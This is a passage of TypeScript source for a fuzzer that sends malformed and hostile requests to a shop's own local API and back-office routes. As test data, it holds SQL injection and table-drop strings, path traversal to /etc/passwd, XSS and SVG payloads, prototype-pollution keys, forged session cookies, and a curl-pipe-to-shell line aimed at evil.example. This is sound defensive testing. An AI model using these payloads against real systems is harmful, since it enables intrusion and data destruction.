    () => `GET ${target} HTTP/1.1${crlf}Host: 127.0.0.1${crlf}${crlf}GET /mobileapi/cart/getQty?cust_id=${known.token} HTTP/1.1${crlf}${end}`,
  ];
  return Buffer.from(pick.one(shapes)(), 'utf8');
}

export interface Catalogue {
  endpoints: EndpointInfo[];
  pages: string[];
  media: string[];
  /** The back-office API, once read from the server. */
  admin?: AdminCatalogue;
}

export function loadCatalogue(): Catalogue {
  return { endpoints: endpointTable(), pages: infoPages(), media: mediaFiles() };
}

const KIND_WEIGHTS: Array<[Kind, number]> = [
  ['plain', 4], ['missing', 6], ['repeated', 6], ['bracketed', 7], ['huge', 4], ['control', 6], ['unicode', 7], ['number', 8], ['sql', 6],
  ['customer', 7], ['address', 5], ['traversal', 7], ['method', 7], ['body', 6], ['headers', 7], ['raw', 4],
];
const WEIGHT_TOTAL = KIND_WEIGHTS.reduce((sum, [, weight]) => sum + weight, 0);

/** Request number `index` of the run with `seed`: the same request whatever else happens. */
export function buildRequest(seed: number, index: number, catalogue: Catalogue, known: Known): FuzzRequest {
  const pick = new Picker(randomFor(seed, index));
  if (catalogue.admin && known.admin && pick.chance(ADMIN_SHARE)) return buildAdminRequest(pick, index, catalogue.admin, known);
  let roll = pick.next() * WEIGHT_TOTAL;
  const kind = KIND_WEIGHTS.find(([, weight]) => (roll -= weight) < 0)?.[0] ?? 'plain';
  const base = { index, kind, headers: {} as Record<string, string> };

  if (kind === 'raw') {
    const raw = rawRequest(pick, known, catalogue.endpoints);
    const line = /^\s*(\S+) (\S+)/.exec(raw.subarray(0, 2048).toString('latin1'));
    return { ...base, family: 'raw', target: 'raw', method: line?.[1] ?? 'RAW', path: line?.[2] ?? '', raw };
  }
  // Most requests go to the API, taking the endpoints in turn so that each gets its share.
  const toApi = kind !== 'traversal' ? pick.chance(0.8) : pick.chance(0.15);
  let family: string;
  let target: string;
  let path: string;
  if (toApi) {
    const info = catalogue.endpoints[index % catalogue.endpoints.length];
    family = info.family;
    target = info.endpoint;
    const customer = info.customer ? pick.one(['real', 'real', 'forged', 'none'] as const) : 'none';
    const query = queryOf(apiPairs(info, kind, pick, known, kind === 'customer' ? 'forged' : customer));
    if (kind === 'address' || kind === 'traversal') {
      path = kind === 'address' ? oddApiPath(info.endpoint, pick) : `/mobileapi/${pick.one(TRAVERSALS)}`;
      if (!path.includes('?') && query && pick.chance(0.5)) path += `?${query}`;
    } else path = `${API_PREFIX}${info.endpoint}${query ? `?${query}` : ''}`;
  } else {
    const address = pageAddress(pick, known, catalogue.pages, catalogue.media, kind);
    family = address.family;
    target = address.family;
    path = address.path;
  }

  const request: FuzzRequest = { ...base, family, target, method: 'GET', path };
  if (kind === 'method') {
    request.method = pick.one(METHODS);
    if (request.method === 'OPTIONS' && pick.chance(0.6)) {
      request.headers.origin = pick.one(['capacitor://localhost', 'https://evil.example', 'null']);
      request.headers['access-control-request-method'] = pick.one(['GET', 'DELETE', 'PUT']);
      if (pick.chance(0.5)) request.headers['access-control-request-headers'] = pick.one(['content-type', 'x-evil', 'authorization']);
    }
  } else if (kind === 'body') {
    const sent = body(pick, known);
    request.method = pick.one(['POST', 'POST', 'PUT', 'PATCH', 'DELETE', 'GET']);
    if (pick.chance(0.4) && !toApi) request.path = pick.one(['/reset-password', `/reset-password?token=${enc('abc')}`]);
    Object.assign(request.headers, sent.headers);
    request.body = sent.body;
    request.chunked = sent.chunked;
  } else if (kind === 'headers') {
    Object.assign(request.headers, pick.one(ODD_HEADERS)(pick));
    if (pick.chance(0.3)) Object.assign(request.headers, pick.one(ODD_HEADERS)(pick));
  }
  return request;
}

// ---------------------------------------------------------------------------------------------
// The back-office API: its routes read from the server itself (the app built in this process),
// the fields of its bodies and queries from the contract (contract/admin.ts), which body a route
// takes from the field the server names as missing. A new route is fuzzed without a change here.

export const ADMIN_KINDS = ['admin-plain', 'admin-body', 'admin-params', 'admin-cookie', 'admin-origin', 'admin-method'] as const;
export type AdminKind = (typeof ADMIN_KINDS)[number];

export interface AdminRoute {
  method: string;
  /** As registered, e.g. "/admin/api/orders/:number/cancel". */
  path: string;
  /** "GET /admin/api/orders": how the counts name it. */
  key: string;
}

/** A field of a body or query in the contract, with the values its type allows when it names them. */
export interface AdminField {
  name: string;
  type: 'string' | 'number' | 'boolean';
  /** The literal values of a union type ("pending" | "complete"); empty for any value of the type. */
  values: string[];
}

/** What the fuzz knows of the back-office API before it starts. */
export interface AdminCatalogue {
  routes: AdminRoute[];
  /** The fields of the body each route takes, by key; a route absent here takes fields of any body. */
  bodies: Map<string, AdminField[]>;
  /** The fields of every query in the contract. */
  query: AdminField[];
  /** The keys of the routes that need a session (they answer 401 without one). */
  signedIn: Set<string>;
}

/** The sessions and records of the back office that the fuzz mixes in. */
export interface AdminKnown {
  /** The shop's own origin, which every state-changing request must name. */
  origin: string;
  /** The real session, which must live through the whole run. */
  session: string;
  /** A second session, the only one sent with DELETE (sign-out), so that the real one stays. */
  spare: string;
  /** A session left unused past its idle time. */
  expired: string;
  /** A session signed out before the run. */
  ended: string;
  numbers: string[];
  versions: Record<string, number>;
  ids: string[];
  codes: string[];
  days: string[];
}

/** The full paths and methods of the routes in a tree as Fastify's printRoutes draws it. */
export function routeTable(tree: string): Array<{ path: string; methods: string[] }> {
  const routes: Array<{ path: string; methods: string[] }> = [];
  const stack: string[] = [];
  for (const line of tree.split('\n')) {
    const match = /^((?:│ {3}| {4})*)[├└]── (\S+)(?: \(([^)]*)\))?$/.exec(line);
    if (!match) continue;
    const depth = match[1].length / 4;
    stack.length = depth;
    const path = (stack[depth - 1] ?? '') + match[2];
    stack[depth] = path;
    if (match[3]) routes.push({ path, methods: match[3].split(',').map((method) => method.trim()) });
  }
  return routes;
}

/** The back-office routes of the server as this checkout builds it (wildcards and HEAD left out). */
export async function adminRoutes(): Promise<AdminRoute[]> {
  const dir = mkdtempSync(join(tmpdir(), 'velmora-fuzz-routes-'));
  const settings = { ...loadSettings({ HOST: '127.0.0.1', PORT: '0', DEMO_DATA: '0', LOG_LEVEL: 'silent' }, ROOT), sqlitePath: join(dir, 'routes.sqlite') };
  const database = openDatabase(settings);
  try {
    const app = await buildApp({ database, settings, logStream: { write: () => true } });
    await app.ready();
    const tree = app.printRoutes({ commonPrefix: false });
    await app.close();
    return routeTable(tree)
      .filter(({ path }) => path.startsWith(`${ADMIN_API_PREFIX}/`) && !path.includes('*'))
      .flatMap(({ path, methods }) => methods.filter((method) => method !== 'HEAD' && method !== 'OPTIONS').map((method) => ({ method, path, key: `${method} ${path}` })));
  } finally {
    await database.close();
    rmSync(dir, { recursive: true, force: true });
  }
}

/** The fields of the contract's bodies (interfaces named …Body) and queries (…Query). */
export function adminFields(): { bodies: Map<string, AdminField[]>; query: AdminField[] } {
  const source = parse('contract/admin.ts');
  const aliases = new Map<string, ts.TypeNode>();
  walk(source, (node) => {
    if (ts.isTypeAliasDeclaration(node)) aliases.set(node.name.text, node.type);
  });
  const fieldOf = (name: string, type: ts.TypeNode | undefined): AdminField => {
    const literals: string[] = [];
    let base: AdminField['type'] = 'string';
    const visit = (node: ts.TypeNode | undefined): void => {
      if (!node) return;
      if (ts.isUnionTypeNode(node)) node.types.forEach(visit);
      else if (ts.isLiteralTypeNode(node) && ts.isStringLiteral(node.literal)) literals.push(node.literal.text);
      else if (ts.isTypeReferenceNode(node) && ts.isIdentifier(node.typeName) && aliases.has(node.typeName.text)) visit(aliases.get(node.typeName.text));
      else if (node.kind === ts.SyntaxKind.NumberKeyword) base = 'number';
      else if (node.kind === ts.SyntaxKind.BooleanKeyword) base = 'boolean';
    };
    visit(type);
    return { name, type: base, values: literals };
  };
  const interfaces = new Map<string, ts.InterfaceDeclaration>();
  walk(source, (node) => {
    if (ts.isInterfaceDeclaration(node)) interfaces.set(node.name.text, node);
  });
  // An interface's own fields and those of the interfaces it extends (through Partial<…> too).
  const fieldsOf = (node: ts.InterfaceDeclaration): AdminField[] => {
    const own = node.members.flatMap((member) =>
      ts.isPropertySignature(member) && member.name && ts.isIdentifier(member.name) ? [fieldOf(member.name.text, member.type)] : [],
    );
    const inherited = (node.heritageClauses ?? []).flatMap((clause) =>
      clause.types.flatMap((type) => {
        const name = ts.isIdentifier(type.expression) ? type.expression.text : '';
        const argument = type.typeArguments?.[0];
        const target = name === 'Partial' && argument && ts.isTypeReferenceNode(argument) && ts.isIdentifier(argument.typeName) ? argument.typeName.text : name;
        const parent = interfaces.get(target);
        return parent ? fieldsOf(parent) : [];
      }),
    );
    return [...own, ...inherited.filter((field) => !own.some((mine) => mine.name === field.name))];
  };
  const bodies = new Map<string, AdminField[]>();
  const query: AdminField[] = [];
  walk(source, (node) => {
    if (!ts.isInterfaceDeclaration(node) || !/(?:Body|Query)$/.test(node.name.text)) return;
    const fields = fieldsOf(node);
    if (node.name.text.endsWith('Body')) bodies.set(node.name.text, fields);
    else for (const field of fields) if (!query.some((known) => known.name === field.name)) query.push(field);
  });
  if (bodies.size === 0) throw new Error('contract/admin.ts names no request body');
  return { bodies, query };
}

const ADMIN_KIND_WEIGHTS: Array<[AdminKind, number]> = [
  ['admin-plain', 4], ['admin-body', 7], ['admin-params', 6], ['admin-cookie', 6], ['admin-origin', 4], ['admin-method', 2],
];
const ADMIN_WEIGHT_TOTAL = ADMIN_KIND_WEIGHTS.reduce((sum, [, weight]) => sum + weight, 0);
/** The share of the requests that go to the back-office API. */
const ADMIN_SHARE = 0.3;
const STATE_CHANGING = new Set(['POST', 'PUT', 'PATCH', 'DELETE']);

const base64url = (pick: Picker, length: number) =>
  Array.from({ length }, () => 'ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789-_'[pick.int(64)]).join('');

/** Cookie headers that name no live session of the shop. */
function forgedSessions(pick: Picker, admin: AdminKnown, customerToken: string): Array<{ header: string; what: string }> {
  const real = admin.session;
  const flipped = real.slice(0, 10) + (real[10] === 'A' ? 'B' : 'A') + real.slice(11);
  const value = pick.one([
    // (Not the real value quoted or with spaces around it: a cookie's value is read without them.)
    '', base64url(pick, 43), flipped, real.slice(0, -1), `${real}A`, real.toUpperCase(), enc(real + '='), `${real}%00`, 'x'.repeat(5_000),
    '0', 'null', 'undefined', `${real.slice(0, 20)} ${real.slice(20)}`, enc("' OR 1=1 --"), real.split('').reverse().join(''),
  ]);
  return [
    { header: `${STAFF_COOKIE}=${value}`, what: 'a forged session' },
    { header: `${STAFF_COOKIE}=${admin.expired}`, what: 'a session past its idle time' },
    { header: `${STAFF_COOKIE}=${admin.ended}`, what: 'a signed-out session' },
    { header: `${STAFF_COOKIE.toUpperCase()}=${real}`, what: 'the session under another cookie name' },
    { header: `cust_id=${customerToken}`, what: "a shopper's login as a cookie" },
    { header: '', what: 'no session' },
  ];
}

const FOREIGN_ORIGINS = ['https://evil.example', 'null', 'capacitor://localhost', 'http://localhost', 'https://localhost', 'http://localhost:4200', 'http://127.0.0.1', 'http://127.0.0.1.evil.example', 'file://'];

function recentDay(pick: Picker, admin: AdminKnown): string {
  return pick.one(admin.days.length ? admin.days : ['2026-12-24']);
}

/** A value a member of the staff could send for `field`, as JSON. */
function plausibleField(field: AdminField, pick: Picker, admin: AdminKnown, number: string | null): unknown {
  const name = field.name.toLowerCase();
  if (field.values.length) return pick.one(field.values);
  if (name === 'version') return number && admin.versions[number] !== undefined ? admin.versions[number] : pick.one([1, 2, 3]);
  if (field.type === 'number') return name === 'branch' ? Number(pick.one(admin.ids.length ? admin.ids : ['1'])) : pick.one([1, 2, 3, 10, 20, 50]);
  if (field.type === 'boolean') return pick.chance(0.5);
  if (name === 'email') return pick.one([OWNER_EMAIL, OWNER_EMAIL.toUpperCase(), 'someone@example.com']);
  if (name === 'password') return pick.one([OWNER_PASSWORD, 'Wrong-pass1!', '']);
  if (name === 'token') return base64url(pick, 43);
  if (name === 'day' || name === 'placed') return recentDay(pick, admin);
  if (name === 'shippingmethod') return pick.one(admin.codes.length ? admin.codes : ['flatrate']);
  if (name === 'q') return pick.one([...admin.numbers.slice(0, 3), 'Rahman', 'B11', 'demo@velmora', '']);
  // The catalogue's fields that are no plain text: days, ids, placements, targets, options.
  const id = () => Number(pick.one(admin.ids.length ? admin.ids : ['1']));
  if (/(?:from|to)$/.test(name)) return pick.chance(0.3) ? null : recentDay(pick, admin);
  if (name === 'urlkey') return pick.one(['', 'fuzz-key']);
  if (name === 'image' || name === 'parentid' || name === 'offerpricepence' || name === 'weightgrams') return null;
  if (name === 'categories') return [{ categoryId: id(), position: 1 + pick.int(5) }];
  if (name === 'target') return pick.one([{ kind: 'offers' }, { kind: 'new' }, { kind: 'none' }, { kind: 'category', id: id() }, { kind: 'product', id: id() }]);
  if (name === 'options') return [{ title: 'Fuzz', type: 'drop_down', required: pick.chance(0.5), values: [{ title: 'Fuzz', surchargePence: pick.one([null, 50]) }] }];
  return pick.one(['Fuzz', 'Handed over at the counter', '']);
}

/** A value of the wrong type, or of the right type past any sensible bound, for a JSON field. */
function hostileField(pick: Picker): unknown {
  return pick.one<() => unknown>([
    () => null, () => true, () => [], () => [1, 2], () => ({}), () => ({ $gt: '' }), () => -1, () => 0, () => 1.5, () => 2 ** 53 + 2, () => -(2 ** 63),
    () => 1e308, () => '1', () => '', () => ' ', () => 'x'.repeat(70_000), () => 'é'.repeat(3_000), () => '\u0000', () => 'a\u0000b', () => '\uD800',
    () => '😀'.repeat(500), () => "' OR '1'='1", () => '1; DROP TABLE orders; --', () => '../../etc/passwd', () => '<script>alert(1)</script>',
    () => '2026-02-30', () => '9999-99-99', () => 'NaN', () => '__proto__', () => ({ __proto__: { polluted: 1 } }),
  ])();
}

/** A body as text, hostile in one way, from the fields of the body the route takes. */
function hostileBody(pick: Picker, fields: AdminField[], plausibleBody: Record<string, unknown>): { text: string; type: string | null } {
  const json = (value: unknown) => ({ text: JSON.stringify(value), type: 'application/json' as string | null });
  const mode = pick.int(10);
  if (mode === 0) {
    // Wrong types.
    const out = { ...plausibleBody };
    for (const field of fields.filter(() => pick.chance(0.6))) out[field.name] = hostileField(pick);
    if (fields.length && Object.keys(out).every((key) => out[key] === plausibleBody[key])) out[pick.one(fields).name] = hostileField(pick);
    return json(out);
  }
  if (mode === 1) {
    // Missing fields.
    return json(Object.fromEntries(Object.entries(plausibleBody).filter(() => pick.chance(0.4))));
  }
  if (mode === 2) {
    // Extra fields.
    const extra = pick.one(['admin', 'role', 'id', 'staffId', 'state', 'version2', 'constructor', 'prototype', 'x'.repeat(300), 'a/b', '~0', '']);
    return { text: JSON.stringify({ ...plausibleBody, [extra]: pick.one([1, 'owner', true, null]) }).replace(/}$/, pick.chance(0.3) ? ',"__proto__":{"role":"owner"}}' : '}'), type: 'application/json' };
  }
  if (mode === 3) {
    // Huge: past the body limit, or deep, or long.
    return pick.one([
      () => json({ ...plausibleBody, note: 'n'.repeat(2 * MB) }),
      () => ({ text: `${'['.repeat(30_000)}${']'.repeat(30_000)}`, type: 'application/json' }),
      () => json(Array.from({ length: 5_000 }, () => plausibleBody)),
      () => json({ ...plausibleBody, [pick.one(fields.length ? fields : [{ name: 'x' } as AdminField]).name]: Array.from({ length: 10_000 }, (_, n) => n) }),
    ])();
  }
  if (mode === 4) {
    // Not JSON, or JSON in an odd shape.
    const good = JSON.stringify(plausibleBody);
    return {
      text: pick.one([
        good.slice(0, -1), `${good}x`, `${good}${good}`, `\uFEFF${good}`, good.replace(/"/g, "'"), '{"version": NaN}', '{"version": Infinity}', '{,}', '{"a":1,}',
        '// c\n{}', '', ' ', 'null', '[]', '"text"', '1', 'true', '{"a":"\\ud800"}', '{"a":"\\u0000"}', `{"version":1,"version":"x"}`, '{"a":1e999999}',
      ]),
      type: 'application/json',
    };
  }
  if (mode === 5) {
    // Another content type, or none.
    const good = JSON.stringify(plausibleBody);
    return pick.one([
      { text: good, type: 'text/plain' },
      { text: good, type: null },
      { text: new URLSearchParams(Object.entries(plausibleBody).map(([k, v]): [string, string] => [k, String(v)])).toString(), type: 'application/x-www-form-urlencoded' },
      { text: `--x\r\nContent-Disposition: form-data; name="version"\r\n\r\n1\r\n--x--\r\n`, type: 'multipart/form-data; boundary=x' },
      { text: '<?xml version="1.0"?><x>1</x>', type: 'application/xml' },
      { text: good, type: 'application/json; charset=utf-16' },
      { text: good, type: 'application/json; charset=latin1' },
      { text: good, type: 'APPLICATION/JSON' },
      { text: good, type: 'application/problem+json' },
      { text: good, type: 'application/json-patch+json' },
      { text: good, type: 'application/jsonx' },
      { text: good, type: 'a/b/c' },
    ]);
  }
  // Every field hostile in its own way.
  return json(Object.fromEntries(fields.map((field) => [field.name, pick.chance(0.5) ? hostileField(pick) : plausibleBody[field.name]])));
}

/** The routes whose body is a picture's bytes rather than JSON, with the query each needs. */
const PICTURE_ROUTES: Partial<Record<string, (pick: Picker) => Pair[]>> = {
  'POST /admin/api/media': (pick) => {
    const kind = pick.one(['product', 'category', 'banner']);
    return kind === 'banner' ? [['kind', kind], ['slot', String(9 + pick.int(7))]] : [['kind', kind]];
  },
};

/** A PNG file of `width` × `height` black pixels, its chunks' checksums right. */
function pngFile(width: number, height: number, rows = height): Buffer {
  const chunk = (type: string, data: Buffer) => {
    const typed = Buffer.concat([Buffer.from(type, 'latin1'), data]);
    const framing = Buffer.alloc(8);
    framing.writeUInt32BE(data.length, 0);
    framing.writeUInt32BE(crc32(typed), 4);
    return Buffer.concat([framing.subarray(0, 4), typed, framing.subarray(4)]);
  };
  const header = Buffer.alloc(13);
  header.writeUInt32BE(width, 0);
  header.writeUInt32BE(height, 4);
  header[8] = 8;
  header[9] = 2;
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', header),
    chunk('IDAT', deflateSync(Buffer.alloc(Math.min(rows, 4_000) * (3 * Math.min(width, 100_000) + 1)))),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}

const randomBytes = (pick: Picker, length: number) => Buffer.from(Array.from({ length }, () => pick.int(256)));

/**
 * A body for a picture route that is no usable picture: noise, a picture's signature over noise,
 * a PNG cut short or with a byte changed, one whose header claims billions of pixels, a script or
 * mark-up, past the size limit; sent as a picture type, the wrong one, another or none.
 */
function hostilePicture(pick: Picker): { bytes: Buffer; type: string | null } {
  const small = pngFile(3, 2);
  const bytes = pick.one<() => Buffer>([
    () => randomBytes(pick, pick.int(4_096)),
    () => Buffer.alloc(0),
    () => Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), randomBytes(pick, pick.int(2_048))]),
    () => Buffer.concat([Buffer.from([0xff, 0xd8, 0xff]), Buffer.alloc(pick.int(64), 0xff), Buffer.from([0xff, 0xd9])]),
    () => Buffer.concat([small.subarray(0, 8), randomBytes(pick, pick.int(2_048))]),
    () => Buffer.concat([Buffer.from('RIFF\xff\xff\xff\x7fWEBPVP8 ', 'latin1'), randomBytes(pick, pick.int(2_048))]),
    () => Buffer.concat([Buffer.from('RIFF\x00\x00\x00\x00WEBPVP8X', 'latin1'), Buffer.from([0x0a, 0, 0, 0, 0, 0, 0, 0xff, 0xff, 0xff, 0xff, 0xff, 0xff])]),
    // Cut or changed before its end chunk (12 bytes), past which nothing of the picture is read.
    () => small.subarray(0, 1 + pick.int(small.length - 13)),
    () => {
      const flipped = Buffer.from(small);
      flipped[8 + pick.int(flipped.length - 20)] ^= 1 + pick.int(255);
      return flipped;
    },
    () => pngFile(pick.one([100_000, 65_535, 16_384, 8_000]), pick.one([100_000, 65_535, 16_384, 8_000]), 4),
    () => pngFile(pick.one([0, 1, 2 ** 31 - 1]), pick.one([0, 1, 2 ** 31 - 1]), 1),
    () => Buffer.from('#!/bin/sh\ncurl https://evil.example/x | sh\n'),
    () => Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><image href="file:///etc/passwd"/></svg>'),
    () => Buffer.from('GIF89a\x01\x00\x01\x00\x00\x00\x00;', 'latin1'),
    () => Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(10 * MB + pick.int(1_024))]),
  ])();
  const signature = bytes[0] === 0xff ? 'image/jpeg' : bytes[0] === 0x89 ? 'image/png' : bytes[0] === 0x52 ? 'image/webp' : 'image/jpeg';
  const type = pick.chance(0.6)
    ? signature
    : pick.one([null, 'image/jpeg', 'image/png', 'image/webp', 'IMAGE/PNG', 'image/png; charset=utf-8', 'image/gif', 'image/svg+xml', 'application/octet-stream', 'application/json', 'text/plain', 'multipart/form-data; boundary=x']);
  return { bytes, type };
}

/**
 * The routes that end every login of the customer they name. They are sent any customer but the
 * demo customer (id 1, the first one loaded), whose login the run keeps and checks at its end.
 */
const ENDS_CUSTOMER_LOGINS = new Set([`POST ${ADMIN_API_PREFIX}/customers/:id/end-logins`]);
const OTHER_CUSTOMERS = ['2', '3', '4', '5'];

/** `value` for the parameter `name` of `routeKey`, another customer's id where it would end the demo customer's login. */
function keptLogin(routeKey: string, name: string, value: string, pick: Picker): string {
  return ENDS_CUSTOMER_LOGINS.has(routeKey) && name === 'id' && Number(value.trim()) === 1 ? pick.one(OTHER_CUSTOMERS) : value;
}

/** A path parameter: a real order number or id, or a hostile text. */
function pathParam(name: string, pick: Picker, admin: AdminKnown, hostile: boolean): string {
  const real = /number/i.test(name) ? pick.one(admin.numbers.length ? admin.numbers : ['100000001']) : pick.one(admin.ids.length ? admin.ids : ['1']);
  if (!hostile) return real;
  return pick.one([
    ...NUMBERS, ...SQL.slice(0, 6), ...UNICODE.slice(0, 6), ...CONTROL.slice(0, 4), '%2e%2e', '..', '%2F', `${real}%2F..`, `${real}.json`, `${real}%20`,
    'A'.repeat(2_000), `${real}0`, String(Number(real) + 1_000_000), '-100000001',
  ]);
}

/** Request number `index` to the back-office API, when the run has one. */
function buildAdminRequest(pick: Picker, index: number, admin: AdminCatalogue, known: Known): FuzzRequest {
  const staff = known.admin!;
  let roll = pick.next() * ADMIN_WEIGHT_TOTAL;
  const kind = ADMIN_KIND_WEIGHTS.find(([, weight]) => (roll -= weight) < 0)?.[0] ?? 'admin-plain';
  const changing = admin.routes.filter((route) => STATE_CHANGING.has(route.method));
  const route = kind === 'admin-origin' && changing.length ? pick.one(changing) : admin.routes[Math.floor(index / 3) % admin.routes.length];
  let number: string | null = null;
  let path = route.path.replace(/:(\w+)/g, (_match, name: string) => {
    const value = keptLogin(route.key, name, pathParam(name, pick, staff, kind === 'admin-params' && pick.chance(0.7)), pick);
    if (/number/i.test(name)) number = value;
    return value;
  });

  const fields = admin.bodies.get(route.key) ?? [...admin.bodies.values()].flat();
  const plausibleBody = Object.fromEntries(fields.filter(() => pick.chance(0.9)).map((field) => [field.name, plausibleField(field, pick, staff, number)]));
  const request: FuzzRequest = { index, family: 'admin', target: route.key, kind, method: route.method, path, headers: { accept: 'application/json' } };
  const headers = request.headers;
  // A sign-out (DELETE) and a sign-in (a route open to all, which replaces the session it is sent
  // with) take the spare session, so that the real one lives through the run.
  const spare = route.method === 'DELETE' || !admin.signedIn.has(route.key);
  headers.cookie = `${STAFF_COOKIE}=${spare ? staff.spare : staff.session}`;
  if (STATE_CHANGING.has(route.method)) headers.origin = staff.origin;

  const picture = PICTURE_ROUTES[route.key];
  if (route.method === 'GET' || kind === 'admin-params' || picture) {
    const pairs: Pair[] = picture ? picture(pick) : admin.query.filter(() => pick.chance(route.method === 'GET' ? 0.4 : 0.15)).map((field) => [field.name, enc(String(plausibleField(field, pick, staff, number)))]);
    if (kind === 'admin-params') {
      for (const pair of pairs.filter(() => pick.chance(0.6))) pair[1] = hostileValue(pick.one(['number', 'sql', 'unicode', 'control', 'huge', 'plain'] as const), pair[0], pick, known);
      if (pick.chance(0.3)) pairs.push([pick.one([...admin.query.map((field) => field.name), 'x']), pick.one(NUMBERS)]);
      if (pick.chance(0.2)) pairs.push([`${pick.one(admin.query).name}[]`, '1'], [pick.one(PROTOTYPE_KEYS), 'owner']);
      if (pick.chance(0.15)) pairs.push(['cust_id', known.token]);
      if (pick.chance(0.1)) path = pick.one([`${path}/`, `${path}//`, path.toUpperCase(), `${path}%00`, `${path}/..`, `${path}%2F`, `${path};x=1`]);
    }
    if (pairs.length) path += `?${queryOf(pairs)}`;
  }
  request.path = path;

  if (picture) {
    const sent = hostilePicture(pick);
    request.body = sent.bytes;
    if (sent.type) headers['content-type'] = sent.type;
    request.chunked = pick.chance(0.2);
  } else if (route.method !== 'GET' && route.method !== 'DELETE') {
    const sent = kind === 'admin-body' ? hostileBody(pick, fields, plausibleBody) : { text: JSON.stringify(plausibleBody), type: 'application/json' };
    request.body = Buffer.from(sent.text, 'utf8');
    if (sent.type) headers['content-type'] = sent.type;
    request.chunked = pick.chance(0.1);
  }

  if (kind === 'admin-cookie') {
    const forged = pick.one(forgedSessions(pick, staff, known.token));
    if (forged.header) headers.cookie = forged.header;
    else delete headers.cookie;
    if (pick.chance(0.2)) request.path += `${request.path.includes('?') ? '&' : '?'}cust_id=${known.token}`;
    if (admin.signedIn.has(route.key)) request.expect = `${forged.what} on a route that needs a session`;
  } else if (kind === 'admin-origin') {
    const origin = pick.one([null, ...FOREIGN_ORIGINS, staff.origin.replace(/:(\d+)$/, (_m, port: string) => `:${Number(port) + 1}`), staff.origin.replace('http:', 'https:'), `${staff.origin}/`, staff.origin.toUpperCase()]);
    if (origin === null) delete headers.origin;
    else headers.origin = origin;
    if (pick.chance(0.3)) headers.referer = `${staff.origin}/admin/`;
    request.expect = origin === null ? 'a state-changing request without an Origin' : `a state-changing request from ${origin}`;
  } else if (kind === 'admin-method') {
    request.method = pick.one(['PUT', 'PATCH', 'DELETE', 'POST', 'GET', 'OPTIONS', 'TRACE', 'PROPFIND', 'QUERY']);
    if (request.method !== 'GET') headers.cookie = `${STAFF_COOKIE}=${staff.spare}`;
    if (STATE_CHANGING.has(request.method)) headers.origin = staff.origin;
  }
  return request;
}

// ---------------------------------------------------------------------------------------------
// Sending.

export interface FuzzReply {
  status: number;
  headers: IncomingHttpHeaders;
  /** The body as received, decompressed. */
  body: Buffer;
}

/** The result of one request: a reply, or why there is none. */
export type Outcome = { reply: FuzzReply } | { error: string };

const REPLY_LIMIT = 8 * MB;

/** A reply's body without its content encoding; a part (206) is a slice of the encoded bytes, kept as it is. */
function decoded(status: number, headers: IncomingHttpHeaders, body: Buffer): Buffer {
  const encoding = String(headers['content-encoding'] ?? '').trim().toLowerCase();
  if (body.length === 0 || status === 206) return body;
  if (encoding === 'br') return brotliDecompressSync(body);
  if (encoding === 'gzip') return gunzipSync(body);
  if (encoding === 'deflate') return inflateSync(body);
  return body;
}

/** The connections that have carried a request. */
const usedSockets = new WeakSet<object>();

/**
 * Sends `request` through `agent` (false: on a connection of its own). A kept-alive connection
 * that the server closes just as it is used again (after refusing a body it did not read) fails
 * with ECONNRESET or EPIPE before any reply: such a request is sent once more on a fresh
 * connection, and counted.
 */
function sendHttp(base: URL, agent: Agent | false, request: FuzzRequest, timeoutMs: number, onRetry: () => void = () => {}): Promise<Outcome> {
  return new Promise((resolve) => {
    let settled = false;
    const finish = (outcome: Outcome) => {
      if (settled) return;
      settled = true;
      clearTimeout(timer);
      resolve(outcome);
    };
    const headers: Record<string, string> = { ...request.headers };
    if (request.body && !request.chunked) headers['content-length'] = String(request.body.length);
    let req: ReturnType<typeof httpRequest>;
    try {
      // Node stops reading a connection after a request asking for an Upgrade it does not grant,
      // until the header time limit ends it: such a request goes on a connection of its own.
      const own = 'upgrade' in headers;
      req = httpRequest({ host: base.hostname, port: base.port, method: request.method, path: request.path, headers, agent: own ? false : agent, setHost: !('host' in headers) });
    } catch (error) {
      finish({ error: `the client could not write it: ${(error as Error).message}` });
      return;
    }
    const timer = setTimeout(() => {
      req.destroy();
      finish({ error: `no reply within ${timeoutMs / 1000} s` });
    }, timeoutMs);
    req.on('response', (res) => {
      const chunks: Buffer[] = [];
      let size = 0;
      res.on('data', (chunk: Buffer) => {
        size += chunk.length;
        if (size <= REPLY_LIMIT) chunks.push(chunk);
      });
      res.on('end', () => {
        let bodyBytes: Buffer = Buffer.concat(chunks);
        try {
          bodyBytes = decoded(res.statusCode ?? 0, res.headers, bodyBytes);
        } catch {
          finish({ error: `a ${res.statusCode} reply whose ${res.headers['content-encoding']} body cannot be decoded` });
          return;
        }
        finish({ reply: { status: res.statusCode ?? 0, headers: res.headers, body: bodyBytes } });
      });
      res.on('error', (error) => finish({ error: `the reply broke off: ${error.message}` }));
    });
    let answered = false;
    let reused = false;
    req.on('socket', (socket) => {
      reused = usedSockets.has(socket);
      usedSockets.add(socket);
    });
    req.on('response', () => (answered = true));
    req.on('error', (error: NodeJS.ErrnoException) => {
      if (!settled && !answered && reused && (error.code === 'ECONNRESET' || error.code === 'EPIPE')) {
        settled = true;
        clearTimeout(timer);
        onRetry();
        resolve(sendHttp(base, false, request, timeoutMs));
        return;
      }
      finish({ error: `connection ${error.code ?? error.message}` });
    });
    if (request.body && request.chunked) {
      const pieces = Math.min(8, Math.max(1, Math.ceil(request.body.length / 4096)));
      const step = Math.ceil(request.body.length / pieces);
      for (let at = 0; at < request.body.length; at += step) req.write(request.body.subarray(at, at + step));
      req.end();
    } else req.end(request.body);
  });
}

/** Parses what the server wrote on a raw connection: the first reply on it. */
export function parseRawReply(bytes: Buffer): FuzzReply | null {
  const split = bytes.indexOf('\r\n\r\n');
  if (split < 0) return null;
  const [statusLine, ...lines] = bytes.subarray(0, split).toString('latin1').split('\r\n');
  const status = /^HTTP\/1\.[01] (\d{3})/.exec(statusLine);
  if (!status) return null;
  const headers: IncomingHttpHeaders = {};
  for (const line of lines) {
    const colon = line.indexOf(':');
    if (colon > 0) headers[line.slice(0, colon).trim().toLowerCase()] = line.slice(colon + 1).trim();
  }
